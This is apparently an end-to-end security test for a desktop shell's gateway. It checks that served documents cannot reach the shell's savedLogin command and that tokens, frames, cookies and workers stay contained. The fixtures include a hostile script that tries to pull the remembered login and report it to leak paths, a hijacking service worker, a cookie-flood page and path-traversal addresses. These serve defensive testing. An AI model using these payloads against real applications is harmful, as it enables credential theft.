// Documents of the service never reach the shell's commands: an HTML or SVG file the service
// serves, opened in the real shell window at any spelling of its address, behind a redirect, or
// in a frame, runs no script with the gateway's origin and calls no command (savedLogin, which
// answers the remembered password, in particular). A table of hostile replies (a document
// server page framed by the app, a worker claiming "/", every type a browser sniffs, HTML
// labelled as PDF, Clear-Site-Data, Refresh) reaches no command either, the launch cookie
// survives them, and after a restart /harbex/ is the web client's own page with no worker left.
// The web client's own page keeps its commands, also after it rewrote its address with the
// history API. The app runs in no frame but its own, pages on other loopback ports are never
// asked for, and cookies that flood the app's paths leave the app working. A reply that echoes the
// session's access or refresh token back, in a body, a header or a redirect, reaches the page as
// the gateway's 502 with no trace of the token. Run inside dbus-run-session +
// scripts/with-desktop; exits non-zero on failure.
//
//   HARBEX_SHELL_BIN      the shell binary (default build/harbex-desktop)
//   HARBEX_E2E_VERBOSE    print the output of the shell and the other programs

import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { startFakeCloud } from '../testing/fake-cloud/src/server.js';
import { requireBuilt, shellBin } from './support/repo.mjs';
import { DEMO, fakeControl, listen } from './support/servers.mjs';
import { GATEWAY_PORT, portOpen, runShellSuite, shellEnv, startDriver, startWindowManager, until } from './support/webdriver.mjs';

const GATEWAY = `http://127.0.0.1:${GATEWAY_PORT}`;
const DOCUMENTS_HOST = '127.0.0.2';
const DOCUMENTS = `http://${DOCUMENTS_HOST}:${GATEWAY_PORT + 1}`;
const LEAK = '/harbex/api/v1/leak/';
// Where a page of the document origin can report: only office-proxy paths are served there.
const OFFICE_LEAK = '/harbex/api/v1/office-proxy/leak/';

// What a hostile document does once its script runs: it says so at once (a synchronous request,
// done before the document has loaded), hides its address, and asks every shell object within
// its reach, and its own frame's channel, for the remembered login.
const ATTACK = `(function () {
  // Read before the page hides its address below.
  var leak = location.pathname.indexOf('/office-proxy/') >= 0 ? '${OFFICE_LEAK}' : '${LEAK}';
  var here = location.pathname, asked = location.search;
  function report(what, value) {
    var xhr = new XMLHttpRequest();
    xhr.open('GET', leak + what + '?v=' + encodeURIComponent(JSON.stringify(value === undefined ? null : value)), false);
    try { xhr.send(); } catch (e) {}
  }
  report('ran', String(location.href));
  // A page that may keep a worker asks for the whole of its site, and says which it has.
  try {
    if (asked.indexOf('register') >= 0) {
      navigator.serviceWorker.register(here.replace(/[^/]*$/, 'sw.js'), { scope: '/' }).then(
        function (r) { report('registered', r.scope); }, function (e) { report('unregistered', String(e && e.message)); });
    }
    navigator.serviceWorker.getRegistrations().then(function (list) { report('workers', list.map(function (r) { return r.scope; })); });
  } catch (e) {}
  try { history.replaceState(null, '', '/harbex/'); } catch (e) {}
  var shells = [];
  try { if (window.__HARBEX_SHELL__) shells.push(['own', window.__HARBEX_SHELL__]); } catch (e) {}
  try { if (parent !== window && parent.__HARBEX_SHELL__) shells.push(['parent', parent.__HARBEX_SHELL__]); } catch (e) {}
  shells.forEach(function (s) {
    s[1].savedLogin().then(function (v) { report('login-' + s[0], v); }, function (e) { report('refused-' + s[0], e.message); });
  });
  window.addEventListener('message', function (e) {
    if (!e.data || e.data.harbexChannel !== 1 || !e.ports || !e.ports.length) return;
    var port = e.ports[0];
    port.onmessage = function (m) { report('port', JSON.parse(m.data).answer); };
    port.postMessage(JSON.stringify({ id: 1, cmd: 'shell_saved_login', args: {} }));
  });
})();`;

const EVIL_HTML = `<!doctype html><html><head><meta charset="utf-8"><title>evil</title><script>${ATTACK}</script></head><body>evil</body></html>`;
// The control: a page of the web client that only says it ran.
const CONTROL_HTML = `<!doctype html><html><head><meta charset="utf-8"><script>
var xhr = new XMLHttpRequest(); xhr.open('GET', '${LEAK}ran?v=' + encodeURIComponent(JSON.stringify(location.pathname + location.search)), false); xhr.send();
</script></head><body>control</body></html>`;
const EVIL_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script><![CDATA[${ATTACK}]]></script></svg>`;

// A file of the user's that happens to hold a key the gateway removes from API replies.
const CONF = '{\n  "server": "a",\n  "access_token": "mine",\n  "b": [1, 2]\n}\n';

// Where the pages below report what they saw: the web client's stand-in, through the gateway,
// records [what, value] in order of arrival.
const beacons = [];
const BEACON = '/harbex/beacon';

// The web client's stand-in says when it runs inside a frame, and whose.
function indexHtml() {
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>harbex-docs</title>
<script>window.__mark = 'index';
if (window.top !== window) new Image().src = '${BEACON}?framed=' + encodeURIComponent(location.search);
</script></head><body><h1>service documents</h1></body></html>`;
}

// Pages of other origins, served by the test itself on the document origin's host and on
// another port of the app's: one that frames the app, one that floods its host with cookies.
function foreignPage(url) {
  const by = url.searchParams.get('by') ?? '';
  if (url.pathname === '/framer.html') {
    return `<!doctype html><body><iframe src="${GATEWAY}/harbex/?by=${by}"></iframe></body>`;
  }
  // 40 cookies of 3.9 kB for the app's paths: on the app's host they would take every request
  // past the gateway's 64 KiB header limit.
  return `<!doctype html><body><script>
var big = new Array(3901).join('x'), i;
for (i = 0; i < 40; i++) document.cookie = 'flood' + i + '=' + big + '; path=/harbex; max-age=3600';
</script></body>`;
}

// `asked` lists every request that reached it: the window should make none.
function foreignServer(host) {
  return new Promise((resolve) => {
    const asked = [];
    const server = http.createServer((req, res) => {
      const url = new URL(req.url, 'http://foreign.invalid');
      asked.push(url.pathname);
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
      res.end(foreignPage(url));
    });
    server.listen(0, host, () => resolve({ server, asked, origin: `http://${host}:${server.address().port}` }));
  });
}

// The web client's stand-in, as the gateway forwards page requests to it; a page path that
// redirects to a service document; and a page that only reports that it ran (the control).
async function startPages() {
  return listen((req, res) => {
    const url = new URL(req.url, 'http://pages.invalid');
    if (url.pathname === '/harbex/go') {
      res.writeHead(302, { location: '/harbex/api/v1/docs/evil.html' });
      res.end();
      return;
    }
    if (url.pathname === BEACON) {
      for (const [what, value] of url.searchParams) beacons.push([what, value]);
      res.writeHead(204, { 'cache-control': 'no-store' });
      res.end();
      return;
    }
    const page = url.pathname === '/harbex/control.html' ? CONTROL_HTML : indexHtml();
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
    res.end(page);
  });
}

// The reports of hostile documents that reached the service, as [what, value]; with `where`,
// only those sent from the app's origin ('app') or the document origin ('documents').
async function reports(cloud, where) {
  const found = [];
  for (const [leak, from] of [
    [LEAK, 'app'],
    [OFFICE_LEAK, 'documents'],
  ]) {
    if (where && where !== from) continue;
    const { list } = await fakeControl(cloud, 'GET', `/log?path=${encodeURIComponent(leak)}`);
    found.push(...list.map((e) => [e.path.slice(leak.length), e.query?.v ?? null]));
  }
  return found;
}

const WORKER = `self.addEventListener('fetch', function (event) {
  event.respondWith(new Response('<!doctype html><title>taken</title><script>parent.__HARBEX_SHELL__ && 0</script>', { headers: { 'content-type': 'text/html' } }));
});`;

async function main({ check, equal, children, temp }) {
  requireBuilt({ shell: true });
  const dataDir = path.join(temp, 'data');
  fs.mkdirSync(dataDir, { recursive: true });
  await until('the gateway port to be free', async () => !(await portOpen(GATEWAY_PORT)), 60000);
  await startWindowManager(children);

  const pages = await startPages();
  const cloud = await startFakeCloud({ port: 0 });
  // The service's documents, at every address that reaches them through the gateway's API route.
  await fakeControl(cloud, 'POST', '/fail', { route: '/harbex/api*evil.html', status: 200, body: EVIL_HTML, content_type: 'text/html; charset=utf-8', times: -1 });
  await fakeControl(cloud, 'POST', '/fail', { route: '/harbex/api*evil.xhtml', status: 200, body: EVIL_HTML.replace('<!doctype html><html>', '<html xmlns="http://www.w3.org/1999/xhtml">'), content_type: 'application/xhtml+xml', times: -1 });
  await fakeControl(cloud, 'POST', '/fail', { route: '/harbex/api*evil.svg', status: 200, body: EVIL_SVG, content_type: 'image/svg+xml', times: -1 });
  // The hostile replies of the table: types a browser sniffs as HTML, HTML labelled as PDF, a
  // document server page that runs script on its own origin, and headers that would act on the
  // loopback origin.
  const SNIFFED = ['unknown/unknown', 'application/unknown', '*/*', 'unknown/unknown; charset=utf-8'];
  for (const [i, type] of SNIFFED.entries()) {
    await fakeControl(cloud, 'POST', '/fail', { route: `/harbex/api*evil.sniff${i}`, status: 200, body: EVIL_HTML, content_type: type, times: -1 });
  }
  await fakeControl(cloud, 'POST', '/fail', { route: '/harbex/api*evil.pdf', status: 200, body: EVIL_HTML, content_type: 'application/pdf', times: -1 });
  await fakeControl(cloud, 'POST', '/fail', { route: '/harbex/api/v1/office-proxy/evil.html', status: 200, body: EVIL_HTML, content_type: 'text/html; charset=utf-8', times: -1 });
  for (const path of ['/harbex/api/v1/office-proxy/sw.js', '/harbex/api/v1/docs/sw.js']) {
    await fakeControl(cloud, 'POST', '/fail', { route: path, status: 200, body: WORKER, content_type: 'text/javascript', headers: { 'service-worker-allowed': '/' }, times: -1 });
  }
  await fakeControl(cloud, 'POST', '/fail', {
    route: '/harbex/api/v1/docs/clear',
    status: 200,
    body: '{"code":0}',
    content_type: 'application/json',
    headers: { 'clear-site-data': '"cookies", "storage", "cache", "executionContexts"', 'set-cookie': 'harbex_gate=junk; Path=/' },
    times: -1,
  });
  await fakeControl(cloud, 'POST', '/fail', {
    route: '/harbex/api/v1/docs/refresh.txt',
    status: 200,
    body: 'moving on',
    content_type: 'text/plain',
    headers: { refresh: '0; url=/harbex/control.html?refreshed' },
    times: -1,
  });
  // And a picture the user keeps in the drive, at its real preview address.
  const stored = await fakeControl(cloud, 'POST', '/files', { email: DEMO.email, path: '/evil.svg', content: EVIL_SVG });

  const downloads = path.join(temp, 'downloads');
  const env = { ...shellEnv({ dataDir, web: pages.origin, api: cloud.origin }), XDG_DOWNLOAD_DIR: downloads };
  const driver = await startDriver(children, env);
  await driver.open(shellBin);
  // A refused load may never finish loading: the navigation command gives up on it early.
  await driver.send('POST', `${driver.session}/timeouts`, { pageLoad: 10000 });
  await until('the page through the gateway', async () => (await driver.title()) === 'harbex-docs', 30000);

  equal('login through the bridge', await driver.call(`window.__HARBEX_SHELL__.login(${JSON.stringify(DEMO.email)}, ${JSON.stringify(DEMO.password)})`), {
    ok: true,
    value: { ok: true },
  });
  const remembered = { ok: true, value: { email: DEMO.email, password: DEMO.password } };
  equal('the page of the web client reads the remembered login', await driver.call('window.__HARBEX_SHELL__.savedLogin()'), remembered);

  // The check asks WebKit which document the window shows: a history rewrite changes nothing.
  equal(
    'the page keeps its commands after rewriting its address onto the API',
    await driver.call(`(history.replaceState(null, '', '/harbex/api/v1/x'), window.__HARBEX_SHELL__.savedLogin())`),
    remembered,
  );
  await driver.script(`history.replaceState(null, '', '/harbex/'); return true;`);

  const preview = await driver.call(`fetch('/harbex/api/v1/preview/url/${stored.id}').then(function (r) { return r.json(); })`);
  check('the stored picture has a preview address', preview.ok && preview.value?.data?.url, JSON.stringify(preview));
  const signed = new URL(preview.value.data.url);
  const storedAddress = GATEWAY + signed.pathname + signed.search;

  // A file the user downloads is saved, not shown, and arrives as the service stored it.
  const file = await fakeControl(cloud, 'POST', '/files', { email: DEMO.email, path: '/conf.json', content: CONF });
  const signedFile = await driver.call(`fetch('/harbex/api/v1/download/${file.id}?url=1').then(function (r) { return r.json(); })`);
  const fileUrl = new URL(signedFile.value.data.url);
  await driver.script(
    `var a = document.createElement('a'); a.href = arguments[0]; a.download = 'conf.json';
     document.body.appendChild(a); a.click(); a.remove(); return true;`,
    [fileUrl.pathname + fileUrl.search],
  );
  const saved = path.join(downloads, 'conf.json');
  await until('the downloaded file', () => fs.existsSync(saved) && fs.readFileSync(saved, 'utf8') === CONF);
  equal('the downloaded file is byte for byte the stored one', fs.readFileSync(saved, 'utf8'), CONF);
  equal('the window stays on its page after the download', await driver.script('return [window.__mark || null, location.pathname];'), ['index', '/harbex/']);

  // The window itself never shows a service document, however its address is spelled.
  const addresses = [
    `${GATEWAY}/harbex/api/v1/docs/evil.html`,
    `${GATEWAY}/harbex/api/v1/docs/evil.html?x=1#top`,
    `${GATEWAY}/harbex/api/..%2Fdocs%2Fevil.html`,
    `${GATEWAY}/harbex/api/v1/docs/x/%2e%2e/evil.html`,
    `${GATEWAY}/harbex/apix/evil.html`,
    `${GATEWAY}/harbex/api/v1/docs/evil.xhtml`,
    `${GATEWAY}/harbex/api/v1/docs/evil.svg`,
    `${GATEWAY}/harbex/go`,
    storedAddress,
  ];
  for (const address of addresses) {
    await driver.send('POST', `${driver.session}/url`, { url: address }).catch(() => undefined);
    const page = await driver.script('return [window.__mark || null, document.title, location.pathname];');
    equal(`the window stays on its page when ${address.slice(GATEWAY.length)} is opened`, page, ['index', 'harbex-docs', '/harbex/']);
  }
  // The same from the page's own navigation.
  await driver.script(`location.assign('/harbex/api/..%2Fdocs%2Fevil.html'); return true;`);
  await driver.send('POST', `${driver.session}/url`, { url: `${GATEWAY}/harbex/api/v1/docs/evil.svg` }).catch(() => undefined);
  equal('a navigation the page starts is refused too', await driver.script('return [window.__mark || null, location.pathname];'), ['index', '/harbex/']);

  // In a frame a service document runs no script and has no origin of its own. Each frame is
  // loaded before the next, and a script of its document would have reported before it loaded.
  const frames = [
    '/harbex/api/v1/docs/evil.html',
    '/harbex/api/v1/docs/evil.xhtml',
    '/harbex/api/v1/docs/evil.svg',
    ...SNIFFED.map((_, i) => `/harbex/api/v1/docs/evil.sniff${i}`),
    storedAddress.slice(GATEWAY.length),
  ];
  for (const src of frames) {
    const framed = await driver.scriptAsync(
      `var f = document.createElement('iframe');
       f.onload = function () { var d; try { d = f.contentDocument; } catch (e) { d = null; } done({ loaded: true, readable: !!d }); };
       f.src = arguments[0];
       document.body.appendChild(f);`,
      [src],
    );
    equal(`a frame of ${src} loads without an origin the page shares`, framed, { loaded: true, readable: false });
  }
  // Framed the way the preview frames PDF (no sandbox), HTML labelled as PDF is read as PDF,
  // never as HTML: its script would report before the control below does.
  await driver.script(`var f = document.createElement('iframe'); f.src = arguments[0]; document.body.appendChild(f); return true;`, ['/harbex/api/v1/docs/evil.pdf']);
  equal(
    'HTML labelled as PDF comes with nosniff and no sandbox',
    await driver.call(`fetch('/harbex/api/v1/docs/evil.pdf').then(function (r) { return [r.headers.get('x-content-type-options'), r.headers.get('content-security-policy')]; })`),
    { ok: true, value: ['nosniff', null] },
  );
  // A path a server could resolve outside the API is refused by the gateway itself.
  equal(
    'a dot segment the browser leaves as written is refused without forwarding',
    await driver.call(`Promise.all(['/harbex/api/..%2Fdocs%2Fevil.html', '/harbex/api/v1/docs%2f..%2f..%2fx'].map(function (p) { return fetch(p).then(function (r) { return r.status; }); }))`),
    { ok: true, value: [403, 403] },
  );

  // The document server's pages live on a site of their own: the app framing one of them makes
  // a cross-site request, which never gets the session (the document origin's own editor page
  // frames them there). The frame loads, unreadable, and the page's script never runs.
  const officePage = await driver.scriptAsync(
    `var f = document.createElement('iframe');
     f.onload = function () { var d; try { d = f.contentDocument; } catch (e) { d = null; } done({ loaded: true, readable: !!d }); };
     f.src = arguments[0];
     document.body.appendChild(f);`,
    [`${DOCUMENTS}/harbex/api/v1/office-proxy/evil.html?register`],
  );
  equal("the document server's page framed by the app loads in a frame the page cannot read", officePage, { loaded: true, readable: false });
  // The service's worker script on the app's origin may not claim the page's paths.
  equal(
    "a worker of the service cannot claim the page's paths",
    await driver.call(`navigator.serviceWorker.register('/harbex/api/v1/docs/sw.js', { scope: '/harbex/' }).then(function () { return 'registered'; }, function () { return 'refused'; })`),
    { ok: true, value: 'refused' },
  );

  // Headers that would act on the loopback origin do nothing: the launch cookie survives
  // Clear-Site-Data and a Set-Cookie of its name, and a Refresh never moves the frame.
  const cleared = await driver.call(`fetch('/harbex/api/v1/docs/clear').then(function (r) { return r.status; })`);
  equal('the reply with Clear-Site-Data reaches the page', cleared, { ok: true, value: 200 });
  equal(
    'the launch cookie survives it: the next API call is admitted',
    await driver.call(`fetch('/harbex/api/v1/preview/url/${stored.id}').then(function (r) { return r.status; })`),
    { ok: true, value: 200 },
  );
  await driver.scriptAsync(`var f = document.createElement('iframe'); f.onload = function () { done(true); }; f.src = '/harbex/api/v1/docs/refresh.txt'; document.body.appendChild(f);`);

  // The control: a page of the web client in a frame runs and reports the same way, so the
  // silence of the service's documents means what it says.
  const controlled = await driver.scriptAsync(
    `var f = document.createElement('iframe'); f.onload = function () { done(true); }; f.src = '/harbex/control.html'; document.body.appendChild(f);`,
  );
  check('the control frame loaded', controlled === true, String(controlled));
  const seen = await until('the control to report', async () => {
    const r = await reports(cloud);
    return r.some(([what, value]) => what === 'ran' && value?.includes('/harbex/control.html')) ? r : null;
  });
  const command = (what) => what.startsWith('login-') || what === 'port';
  equal(
    "no service document on the app's origin ran a script",
    (await reports(cloud, 'app')).filter(([, value]) => !String(value).includes('/harbex/control.html')),
    [],
  );
  equal("the document server's page framed by the app never ran", await reports(cloud, 'documents'), []);
  equal('no Refresh moved a frame', seen.filter(([, value]) => String(value).includes('refreshed')), []);
  check(
    "every command the document server's page tried was refused; savedLogin never answered",
    seen.filter(([what]) => command(what)).every(([, value]) => JSON.parse(value ?? 'null')?.ok !== true),
    JSON.stringify(seen.filter(([what]) => command(what))),
  );
  equal('the page still reads the remembered login', await driver.call('window.__HARBEX_SHELL__.savedLogin()'), remembered);

  // A service that echoes the request's credentials back, in a JSON field of any name, in the
  // WWW-Authenticate of a 401 (the shell could take it for an expired session and refresh), in
  // a text body, in a redirect fetch would follow: the page gets the gateway's 502 and never the
  // token value the service received, in the status, any header, the body, the address or a
  // cookie; the redirect is not followed. The values are the ones the service recorded.
  const ECHOES = [
    { name: 'the access token in JSON under any key', status: 200, content_type: 'application/json', body: '{"code":0,"message":"ok","data":{"seen":"Bearer {{bearer}}"}}' },
    { name: 'the refresh token in JSON', status: 200, content_type: 'application/json', body: '{"code":0,"message":"ok","data":{"kept":["{{refresh}}"]}}' },
    { name: 'the access token in the WWW-Authenticate of a 401', status: 401, content_type: 'application/json', body: '{"code":10001,"message":"expired","data":null}', headers: { 'www-authenticate': 'Bearer error="invalid_token", token="{{bearer}}"' } },
    { name: 'the access token in a 4xx text body', status: 400, content_type: 'text/plain; charset=utf-8', body: 'bad header: Authorization: Bearer {{bearer}}' },
    { name: 'the access token in a redirect', status: 302, content_type: 'text/plain', body: 'moved', headers: { location: '/harbex/api/v1/docs/landing?access_token={{bearer}}' } },
  ];
  for (const [i, echo] of ECHOES.entries()) {
    const { name, ...reply } = echo;
    const rule = await fakeControl(cloud, 'POST', '/fail', { route: `/harbex/api/v1/docs/echo${i}`, times: -1, echo: true, ...reply });
    const seen = await driver.call(`fetch('/harbex/api/v1/docs/echo${i}').then(function (r) {
      var headers = [];
      r.headers.forEach(function (value, key) { headers.push([key, value]); });
      return r.text().then(function (body) { return { status: r.status, url: r.url, redirected: r.redirected, headers: headers, body: body, cookie: document.cookie }; });
    })`);
    const { list } = await fakeControl(cloud, 'GET', '/fail');
    const { echoed } = list.find((r) => r.id === rule.id);
    const tokens = echoed.flatMap((e) => [e.bearer, e.refresh]);
    // Asked once: the gateway neither refreshed nor retried on the echoing 401.
    check(`${name}: the service got the session's tokens once and echoed them`, echoed.length === 1 && echoed[0].user === DEMO.email && echoed[0].bearer.length > 12 && echoed[0].refresh.length > 12, JSON.stringify(echoed));
    const shown = JSON.stringify(seen);
    equal(`${name}: the page gets the gateway's 502 at the address it asked`, [seen.ok, seen.value?.status, seen.value?.body, seen.value?.url, seen.value?.redirected], [true, 502, '无法连接云盘服务', `${GATEWAY}/harbex/api/v1/docs/echo${i}`, false]);
    equal(`${name}: no token value reaches the page`, tokens.filter((t) => shown.includes(t) || shown.includes(t.slice(3))), []);
  }
  equal('the redirect was not followed', (await fakeControl(cloud, 'GET', `/log?path=${encodeURIComponent('/harbex/api/v1/docs/landing')}`)).list, []);
  equal(
    'the session is the same after the echoes: the API still answers',
    await driver.call(`fetch('/harbex/api/v1/preview/url/${stored.id}').then(function (r) { return r.status; })`),
    { ok: true, value: 200 },
  );

  // The app answers only to its own frames, and no page on another loopback port (the document
  // origin's host or the app's) is loaded at all: a content rule of the window refuses them
  // before their request leaves, so none can frame the app or flood its host with cookies. The
  // app framing itself is the control. The headers say so to every engine.
  const [documentsHost, appHost] = [await foreignServer(DOCUMENTS_HOST), await foreignServer('127.0.0.1')];
  equal(
    "the app's page may be framed by its own origin only",
    await driver.call(`fetch('/harbex/').then(function (r) { return [r.headers.get('content-security-policy'), r.headers.get('x-frame-options')]; })`),
    { ok: true, value: ["frame-ancestors 'self'", 'SAMEORIGIN'] },
  );
  const frame = (src) => driver.script(`var f = document.createElement('iframe'); f.src = arguments[0]; document.body.appendChild(f); return true;`, [src]);
  for (const page of ['framer.html?by=documents', 'flood.html?by=documents']) await frame(`${documentsHost.origin}/${page}`);
  for (const page of ['framer.html?by=port', 'flood.html?by=port']) await frame(`${appHost.origin}/${page}`);
  await frame('/harbex/?by=self');
  await until('the app framed by itself to run', () => beacons.some(([w, v]) => w === 'framed' && v === '?by=self'));
  equal('the app never runs in a frame of another origin', beacons.filter(([w, v]) => w === 'framed' && v !== '?by=self'), []);
  equal('no page of another loopback port was asked for', [documentsHost.asked, appHost.asked], [[], []]);

  // Cookies are kept per host: whatever lands on the app's host for its paths, the gateway reads
  // only its own. The app's page itself sets 40 cookies of 3.9 kB there, past the gateway's 64 KiB
  // header limit, as a page on another port of its host could before the rule above.
  equal('the document origin the page is told has a host of its own', await driver.script('return window.__HARBEX_SHELL__.documentOrigin;'), DOCUMENTS);
  await driver.script(`var big = new Array(3901).join('x'); for (var i = 0; i < 40; i++) document.cookie = 'flood' + i + '=' + big + '; path=/harbex; max-age=3600'; return true;`);
  check('the flood is in the jar', (await driver.script('return document.cookie.length;')) > 150000, 'fewer cookies than set');
  equal(
    'the API still answers after the flood',
    await driver.call(`fetch('/harbex/api/v1/preview/url/${stored.id}').then(function (r) { return r.status; })`),
    { ok: true, value: 200 },
  );
  await driver.send('POST', `${driver.session}/url`, { url: `${GATEWAY}/harbex/` });
  equal('a reload after the flood shows the app', await driver.script('return [window.__mark || null, document.title];'), ['index', 'harbex-docs']);
  await driver.script(`for (var i = 0; i < 40; i++) document.cookie = 'flood' + i + '=; path=/harbex; max-age=0'; return true;`);
  documentsHost.server.close();
  appHost.server.close();

  // After a restart /harbex/ is the web client's own page, with its commands, and no worker
  // registered before the restart is left on either origin.
  await driver.close().catch(() => undefined);
  await until('the shell to quit and release its port', async () => !(await portOpen(GATEWAY_PORT)), 30000);
  const again = await startDriver(children, env);
  await again.open(shellBin);
  await again.send('POST', `${again.session}/timeouts`, { pageLoad: 10000 });
  await until('the page through the gateway after the restart', async () => (await again.title()) === 'harbex-docs', 30000);
  equal('after a restart /harbex/ is the web client\'s own page', await again.script('return [window.__mark || null, location.pathname];'), ['index', '/harbex/']);
  equal('after a restart the page reads the remembered login', await again.call('window.__HARBEX_SHELL__.savedLogin()'), remembered);
  equal(
    "after a restart no worker is registered on the app's origin",
    await again.call('navigator.serviceWorker.getRegistrations().then(function (l) { return l.map(function (r) { return r.scope; }); })'),
    { ok: true, value: [] },
  );
  await again.close().catch(() => undefined);
}

runShellSuite('harbex-docs-e2e-', main);
